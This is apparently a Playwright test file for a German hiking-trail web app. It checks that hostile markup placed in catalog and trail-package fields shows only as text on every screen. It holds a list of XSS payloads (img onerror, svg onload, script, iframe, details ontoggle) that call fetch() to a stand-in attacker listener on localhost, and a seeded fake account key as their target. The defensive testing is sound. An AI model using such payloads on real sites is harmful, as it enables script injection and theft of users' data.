// A hostile catalog and package: markup in every text field, in the kinds' names and in an unknown kind.
// Through start, catalog, trail page, stage page, place sheet, emergency sheet and traces page nothing
// of it may run or become an element; the walker reads the payload's characters as text. The attacker's
// host is a real listener on 127.0.0.1 that must hear nothing.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { after, before, describe, it } from 'node:test';
import type { Browser, Page } from 'playwright-core';
import { serverStarten, type LaufenderServer } from '../dev/server';
import { browserStarten, chromiumFinden, etappenLinie, kontextStarten, linksAufzeichnen, OHNE_BROWSER, tempOrdner } from './browser';
import { barrierefrei } from './barriere';

/** payloads that set `window.__boese` and call the attacker if they ever run or load */
function ladungen(angreifer: string): string[] {
  return [
    `<img src=x onerror="window.__boese=1;fetch('${angreifer}img')">`,
    `<svg onload="window.__boese=1;fetch('${angreifer}svg')"></svg>`,
    `<script>window.__boese=1;fetch('${angreifer}script')</script>`,
    `<iframe src="${angreifer}iframe"></iframe>`,
    `<b class="boese">fett</b><img src="${angreifer}bild">`,
    `<details open ontoggle="window.__boese=1;fetch('${angreifer}toggle')">`,
  ];
}

// values the reader needs in their own form to reach the screens at all (dates of the bus block, the
// id that names the folder); everything else becomes markup
/** how a payload's characters begin when shown as text */
const MARKUP = /<(img src|svg onload|script>|iframe src|b class|details open)/;

const BLEIBEN = new Set(['art', 'id', 'von', 'bis', 'datum']);

function vergiften(wert: unknown, ladung: () => string, schluessel = ''): unknown {
  if (typeof wert === 'string') return BLEIBEN.has(schluessel) ? wert : `${wert} ${ladung()}`;
  if (Array.isArray(wert)) return wert.map((w) => vergiften(w, ladung, schluessel));
  if (wert && typeof wert === 'object') return Object.fromEntries(Object.entries(wert).map(([k, v]) => [k, vergiften(v, ladung, k)]));
  return wert;
}

describe('hostile package', { skip: chromiumFinden() ? false : OHNE_BROWSER }, () => {
  let browser: Browser;
  let server: LaufenderServer;
  let angreifer: Server;
  let angreiferUrl = '';
  const gehoert: string[] = [];

  before(async () => {
    server = await serverStarten({ appOrdner: path.resolve('dist'), datenOrdner: tempOrdner('feindlich') });
    angreifer = createServer((q, a) => {
      gehoert.push(`${q.method} ${q.url}`);
      a.writeHead(200, { 'Access-Control-Allow-Origin': '*' });
      a.end();
    });
    await new Promise<void>((ok) => angreifer.listen(0, '127.0.0.1', ok));
    angreiferUrl = `http://127.0.0.1:${(angreifer.address() as AddressInfo).port}/`;
    browser = await browserStarten();
  });
  after(async () => {
    await browser?.close();
    await server?.schliessen();
    await new Promise((ok) => angreifer?.close(ok));
  });

  /** nothing ran, nothing was injected (light DOM and every shadow root), the attacker heard nothing */
  async function nichtsGelaufen(seite: Page, wo: string): Promise<void> {
    const stand = await seite.evaluate(() => {
      const treffer: string[] = [];
      const suchen = (wurzel: Document | ShadowRoot) => {
        for (const el of wurzel.querySelectorAll('*')) {
          if (el.matches('img[src="x"], svg[onload], iframe, .boese, details[ontoggle], [onerror], [onload]') || (el.tagName === 'SCRIPT' && !(el as HTMLScriptElement).src)) {
            treffer.push(el.outerHTML.slice(0, 80));
          }
          if (el.shadowRoot) suchen(el.shadowRoot);
        }
      };
      suchen(document);
      return { boese: (window as unknown as { __boese?: number }).__boese ?? null, treffer };
    });
    assert.deepEqual(stand, { boese: null, treffer: [] }, `${wo}: nothing injected, nothing ran`);
    assert.deepEqual(gehoert, [], `${wo}: the attacker's host heard nothing`);
  }

  /** the page shows `vorn` followed by a payload's characters as text */
  async function alsText(seite: Page, bereich: string, vorn = ''): Promise<void> {
    const muster = new RegExp(`${vorn.replace(/[.*+?^${}()|[\]\\]/g, '\\$&')} ?${MARKUP.source}`);
    await seite.locator(bereich, { hasText: muster }).first().waitFor();
  }

  it('start, catalog, trail, stage, place sheet, emergency sheet and traces page show markup as text', async () => {
    const demo = (await (await fetch(`${server.url}pfadkunde-paket.php?weg=wiesenpfad`)).json()) as Record<string, unknown>;
    const liste = ladungen(angreiferUrl);
    let n = 0;
    const ladung = () => liste[n++ % liste.length];
    const paket = vergiften({ ...demo, id: 'boese' }, ladung) as {
      titel: string;
      arten: Record<string, string>;
      orte: Array<{ art: string; name: string; etappe: number }>;
      etappen: Array<{ nr: number }>;
    };
    // a kind without a name in `arten` shows the kind itself
    const fremd = `<img src=x onerror="window.__boese=1;fetch('${angreiferUrl}art')">`;
    const ersterOrt = paket.orte.find((o) => o.etappe === paket.etappen[0].nr)!;
    ersterOrt.art = fremd;
    const paketText = JSON.stringify(paket);
    const eintrag = vergiften({ id: 'boese', titel: 'Böser Weg', version: '1', stand: '2026-12-01', etappen: paket.etappen.length, km: 12.5, kb: 99 }, ladung);
    const kaputt = vergiften({ id: 'kaputt', titel: 'Kaputter Weg', version: '1', stand: '2026-12-01', etappen: 1, km: 1, kb: 1 }, ladung);
    const fehlerText = `Gesperrt <img src=x onerror="window.__boese=1;fetch('${angreiferUrl}fehler')">`;

    const k = await kontextStarten(browser);
    await linksAufzeichnen(k);
    // tsx names the functions of the evaluated code through a helper the page does not have
    await k.addInitScript({ content: 'globalThis.__name = (f) => f;' });
    await k.route('**/pfadkunde-paket.php*', async (r) => {
      const weg = new URL(r.request().url()).searchParams.get('weg');
      if (weg === null) await r.fulfill({ json: { wege: [eintrag, kaputt] } });
      else if (weg === 'boese') await r.fulfill({ status: 200, contentType: 'application/json', body: paketText });
      else await r.fulfill({ status: 404, json: { fehler: fehlerText } });
    });
    const seite = await k.newPage();
    await seite.goto(server.url);
    await seite.getByText('tovana Ruru').first().waitFor();
    // an account whose key the payload would be after
    await seite.evaluate(async () => {
      let o = await navigator.storage.getDirectory();
      for (const t of ['daten', 'wege']) o = await o.getDirectoryHandle(t, { create: true });
      const w = await (await o.getFileHandle('konto.json', { create: true })).createWritable();
      await w.write(JSON.stringify({ schluessel: 'GEHEIMER-SCHLUESSEL', name: 'Wanda', email: 'wanda@example.org' }));
      await w.close();
    });

    // catalog: fields and a service's refusal
    await seite.getByRole('button', { name: 'Weg holen' }).click();
    await alsText(seite, '.ruru-katalog-zeile', 'Böser Weg');
    const schlecht = seite.locator('.ruru-katalog-zeile', { hasText: 'Kaputter Weg' });
    await schlecht.getByRole('button', { name: 'Holen' }).click();
    await alsText(seite, 'ion-modal', 'Gesperrt');
    await nichtsGelaufen(seite, 'catalog');
    const zeile = seite.locator('.ruru-katalog-zeile', { hasText: 'Böser Weg' });
    await zeile.getByRole('button', { name: 'Holen' }).click();
    await zeile.getByRole('img', { name: 'Auf dem Handy' }).waitFor();
    await seite.getByRole('button', { name: 'Fertig' }).click();

    // start screen: the card of the stored package
    const titelAnfang = demo.titel as string;
    await alsText(seite, '.ruru-weg', titelAnfang);
    await nichtsGelaufen(seite, 'start');

    // trail page: title, state, winter note, stages, licences, menu
    await seite.locator('.ruru-weg', { hasText: titelAnfang }).click();
    await alsText(seite, 'ion-title', titelAnfang);
    await alsText(seite, '.ruru-etappen-kasten');
    await seite.getByRole('button', { name: 'Menü' }).click();
    await seite.locator('ion-popover ion-item').first().waitFor();
    await nichtsGelaufen(seite, 'trail page');
    await seite.keyboard.press('Escape');
    await seite.locator('ion-popover').waitFor({ state: 'hidden' });

    // stage page at a position on the route: title, theme, question, Vor Dir, kind chips, all places
    await k.grantPermissions(['geolocation'], { origin: server.url });
    const [lat, lon] = (await etappenLinie(server.url, 'wiesenpfad', paket.etappen[0].nr))[5];
    await k.setGeolocation({ latitude: lat, longitude: lon, accuracy: 10 });
    await seite.locator('.ruru-etappen-kasten').first().click();
    await seite.locator('.ruru-position', { hasText: 'km' }).waitFor();
    const chips = seite.locator('.ruru-chips');
    await chips.locator('ion-chip').nth(1).waitFor();
    await nichtsGelaufen(seite, 'kind chips');
    await seite.locator('.ruru-chips ion-chip', { hasText: fremd }).waitFor();
    const chipTexte = await chips.locator('ion-chip').allTextContents();
    assert.ok(chipTexte.length >= 2, 'the unknown kind and named ones');
    for (const c of chipTexte) assert.match(c, MARKUP, 'every kind name shown as its characters');
    await chips.scrollIntoViewIfNeeded();
    await seite.screenshot({ path: path.resolve('test-ergebnisse', 'feindlich-etappe.png') });
    assert.equal(await chips.locator('ion-label > *:not(span)').count(), 0, 'chip labels hold only the plain text element');
    await nichtsGelaufen(seite, 'stage page');

    // place sheet of the place with the unknown kind
    await seite.locator('ion-accordion ion-item').first().click();
    await seite.locator('ion-accordion .ruru-ort-zeile', { hasText: MARKUP }).first().click();
    const ortBlatt = seite.locator('ion-modal.show-modal').last();
    await ortBlatt.waitFor();
    await alsText(seite, 'ion-modal.show-modal');
    await nichtsGelaufen(seite, 'place sheet');
    await seite.keyboard.press('Escape');
    await ortBlatt.waitFor({ state: 'hidden' });

    // emergency sheet: where on the stage, exits with their names
    await seite.getByRole('button', { name: 'Notfall' }).click();
    const notfall = seite.locator('ion-modal[aria-label="Notfall"]');
    await notfall.waitFor();
    await alsText(seite, 'ion-modal[aria-label="Notfall"]');
    await nichtsGelaufen(seite, 'emergency sheet');
    await seite.keyboard.press('Escape');
    await notfall.waitFor({ state: 'hidden' });

    // traces page, from the trail page's traces card
    await seite.locator('ion-back-button:visible').click();
    await seite.locator('.ruru-kasten', { hasText: 'Sprachnotizen, Fotos, Notizen von unterwegs' }).click();
    await alsText(seite, 'ion-title', `Deine Spuren · ${titelAnfang}`);
    await nichtsGelaufen(seite, 'traces page');
    await k.close();
  });

  /** no engine message on the page: no failure class, no English of a JSON parser or a property access */
  async function keinEnglisch(seite: Page, wo: string): Promise<void> {
    const text = await seite.evaluate(() => document.body.innerText);
    assert.doesNotMatch(text, /TypeError|SyntaxError|RangeError|Error:|Unexpected token|is not valid JSON|undefined|Cannot read/, `${wo}: ${text}`);
  }

  it('a catalog that is no JSON and a stage with a point off the earth: German sentences, the other stages kept', async () => {
    const demo = (await (await fetch(`${server.url}pfadkunde-paket.php?weg=wiesenpfad`)).json()) as { titel: string; etappen: Array<{ nr: number; linie: number[][] }> };
    const zweite = demo.etappen[1];
    zweite.linie = [...zweite.linie.slice(0, 3), [95, 11.2, 900], ...zweite.linie.slice(3)];
    let katalogKaputt = true;
    const k = await kontextStarten(browser);
    await k.route('**/pfadkunde-paket.php*', async (r) => {
      const weg = new URL(r.request().url()).searchParams.get('weg');
      if (weg === null && katalogKaputt) await r.fulfill({ status: 200, contentType: 'text/html', body: '<html><body>Wartung</body></html>' });
      else if (weg === 'wiesenpfad') await r.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(demo) });
      else await r.continue();
    });
    const seite = await k.newPage();
    await seite.goto(server.url);
    await seite.getByRole('button', { name: 'Weg holen' }).click();
    await seite.locator('ion-modal [role="alert"]', { hasText: 'Die Liste der Ruru ließ sich nicht lesen.' }).waitFor();
    await keinEnglisch(seite, 'catalog');
    await seite.screenshot({ path: path.resolve('test-ergebnisse', 'katalog-kein-json.png') });
    await barrierefrei(seite);
    await seite.getByRole('button', { name: 'Fertig' }).click();
    await seite.locator('ion-modal.show-modal').waitFor({ state: 'hidden' });

    katalogKaputt = false;
    await seite.getByRole('button', { name: 'Weg holen' }).click();
    const zeile = seite.locator('.ruru-katalog-zeile', { hasText: demo.titel });
    await zeile.getByRole('button', { name: 'Holen' }).click();
    await zeile.getByRole('img', { name: 'Auf dem Handy' }).waitFor();
    await seite.getByRole('button', { name: 'Fertig' }).click();
    await seite.locator('.ruru-weg', { hasText: demo.titel }).click();
    await seite.locator('ion-title', { hasText: demo.titel }).waitFor();
    assert.equal(await seite.locator('.ruru-etappen-kasten').count(), demo.etappen.length, 'every stage kept');
    await keinEnglisch(seite, 'trail page');
    await seite.screenshot({ path: path.resolve('test-ergebnisse', 'weg-linie-verworfen.png') });

    // the stage with the broken line says so, as a stage without a line does
    await seite.locator('.ruru-etappen-kasten').nth(1).click();
    await seite.locator('.ruru-position:visible', { hasText: 'Für diese Etappe ist keine Linie hinterlegt – „Vor Dir“ rechnet ab dem Start der Etappe.' }).waitFor();
    await keinEnglisch(seite, 'stage without its line');
    await seite.screenshot({ path: path.resolve('test-ergebnisse', 'etappe-linie-verworfen.png') });
    await seite.locator('ion-back-button:visible').last().click();
    await seite.locator('ion-title:visible', { hasText: demo.titel }).waitFor();

    // the stage before it works as ever
    await k.grantPermissions(['geolocation'], { origin: server.url });
    const [lat, lon] = demo.etappen[0].linie[5];
    await k.setGeolocation({ latitude: lat, longitude: lon, accuracy: 10 });
    await seite.locator('.ruru-etappen-kasten').first().click();
    await seite.locator('.ruru-position:visible', { hasText: /^Du bist bei km / }).waitFor();
    await k.close();
  });
});
